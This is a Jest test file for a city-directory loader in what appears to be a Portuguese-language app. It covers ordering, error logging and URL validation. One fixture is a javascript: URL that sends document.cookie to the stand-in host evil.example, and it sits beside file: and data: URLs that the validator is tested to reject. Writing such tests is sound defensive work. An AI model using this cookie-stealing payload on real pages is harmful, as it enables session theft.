/**
 * @jest-environment ./demo-server/testing/nodeFetchEnvironment.js
 */
import { setUpDemoServer } from '../../demo-server/testing/demoServer';
import { settings } from '../platform/settings';
import { getCidades, setSelector, type CidadeItem } from './cidades';

const demo = setUpDemoServer();
let log: jest.SpyInstance;

beforeEach(() => {
  // requestDirectory reads settings.cityDirectoryUrl on each call, so replacing the property
  // before a test is enough; restoreAllMocks puts the old address back.
  jest.replaceProperty(settings, 'cityDirectoryUrl', demo.server.url);
  log = jest.spyOn(console, 'log').mockImplementation(() => undefined);
});
afterEach(() => jest.restoreAllMocks());

/**
 * Captures what setSelector hands over. After a failure setSelector doesn't call its callback, so
 * `undefined` means the list was left alone, while `[]` means an answer with no cities.
 */
async function listed(): Promise<CidadeItem[] | undefined> {
  let list: CidadeItem[] | undefined;
  await setSelector((given) => {
    list = given;
  });
  return list;
}

/**
 * Only the fixed text of each console line; the failure object that follows it is left out of the
 * comparison.
 */
const texts = () => log.mock.calls.map((args) => args[0]);

test('the demo directory lists its cities, pointing back at the server', async () => {
  const list = await listed();
  expect(demo.server.requests[0].url).toBe('/cidades/index.php?app=aluno');
  expect(demo.server.requests[0].headers).not.toHaveProperty('x-auth-token');
  expect(list?.slice(0, 2)).toEqual([
    { id: 0, name: 'QUARELANDIA', url: `${demo.server.url}/quarelandia`, selected: false },
    { id: 1, name: 'VAU SERRANO', url: `${demo.server.url}/vau-serrano`, selected: false },
  ]);
  expect(list?.map((c) => c.name)).toContain('QUIMBARÉ');
});

test('three cities get the ids 0, 1 and 2 in the order of the answer', async () => {
  // The names run against the alphabet, so a sort anywhere on the way would change the ids;
  // Object.keys keeps the order of the JSON text for names like these.
  demo.server.queueAnswer({
    match: '/cidades/',
    body: '{"VAU SERRANO":"http://v","QUARELANDIA":"http://q","BARRA JACUÃ":"http://b"}',
  });
  expect((await listed())?.map((c) => [c.id, c.name, c.url])).toEqual([
    [0, 'VAU SERRANO', 'http://v'],
    [1, 'QUARELANDIA', 'http://q'],
    [2, 'BARRA JACUÃ', 'http://b'],
  ]);
});

test('an empty directory gives an empty list and logs nothing', async () => {
  demo.server.queueAnswer({ match: '/cidades/', body: '{}' });
  expect(await listed()).toEqual([]);
  expect(log).not.toHaveBeenCalled();
});

test.each([
  ['a server error', () => demo.server.setFault({ mode: '500', scope: 'directory' })],
  ['a dropped connection', () => demo.server.setFault({ mode: 'drop', scope: 'directory' })],
  [
    'a body that is not JSON',
    () => demo.server.queueAnswer({ match: '/cidades/', body: '<html>' }),
  ],
])('%s logs both texts in order and leaves the list alone', async (_case, fail) => {
  // Whatever the cause, requestDirectory logs first and returns { failure }, then setSelector logs
  // its own line, which gives two texts for one fault.
  fail();
  expect(await listed()).toBeUndefined();
  expect(texts()).toEqual([
    'Não foi possível obter a lista de cidades.',
    'Erro ao buscar as cidades!',
  ]);
  expect(log.mock.calls[0][1]).toBeDefined();
});

test('an answer that is not an object gives no list', async () => {
  // The request itself succeeds, so requestDirectory logs nothing; isObject turns the array away
  // and only setSelector's line is left.
  demo.server.queueAnswer({ match: '/cidades/', body: '["QUARELANDIA"]' });
  expect(await listed()).toBeUndefined();
  expect(texts()).toEqual(['Erro ao buscar as cidades!']);
});

test('getCidades gives the parsed answer, or nothing after a failure', async () => {
  expect(await getCidades()).toMatchObject({ QUARELANDIA: `${demo.server.url}/quarelandia` });
  demo.server.setFault({ mode: '504', scope: 'directory', count: 1 });
  expect(await getCidades()).toBeUndefined();
});

test('only cities with an absolute http(s) address are listed, renumbered, each other one logged by name', async () => {
  // QUARELANDIA is fifth in the answer but gets id 0, because the id is the list's length at the
  // moment of the push. SEM_TEXTO fails on its type before the pattern is tried, and the
  // upper-case HTTPS passes because the pattern ignores case.
  demo.server.queueAnswer({
    match: '/cidades/',
    body: JSON.stringify({
      SCRIPT: 'javascript:fetch("//evil.example?"+document.cookie)',
      ARQUIVO: 'file:///data/data/app/usuario',
      OFFLINE: 'data:application/json,{"token":"t","usuario":"{}"}',
      RELATIVA: '/quarelandia?senha=segredo',
      QUARELANDIA: 'http://q.example',
      SEM_TEXTO: 42,
      'BARRA JACUÃ': 'HTTPS://b.example/base?cidade=1',
    }),
  });
  expect((await listed())?.map((c) => [c.id, c.name, c.url])).toEqual([
    [0, 'QUARELANDIA', 'http://q.example'],
    [1, 'BARRA JACUÃ', 'HTTPS://b.example/base?cidade=1'],
  ]);
  // Joins all arguments of a line, so an address passed as a second argument would be found too.
  const lines = log.mock.calls.map((args) => args.join(' '));
  expect(lines).toHaveLength(5);
  ['SCRIPT', 'ARQUIVO', 'OFFLINE', 'RELATIVA', 'SEM_TEXTO'].forEach((name, i) =>
    expect(lines[i]).toContain(name),
  );
  expect(lines.join('\n')).not.toMatch(/senha|cookie|token|file:|data:/);
});
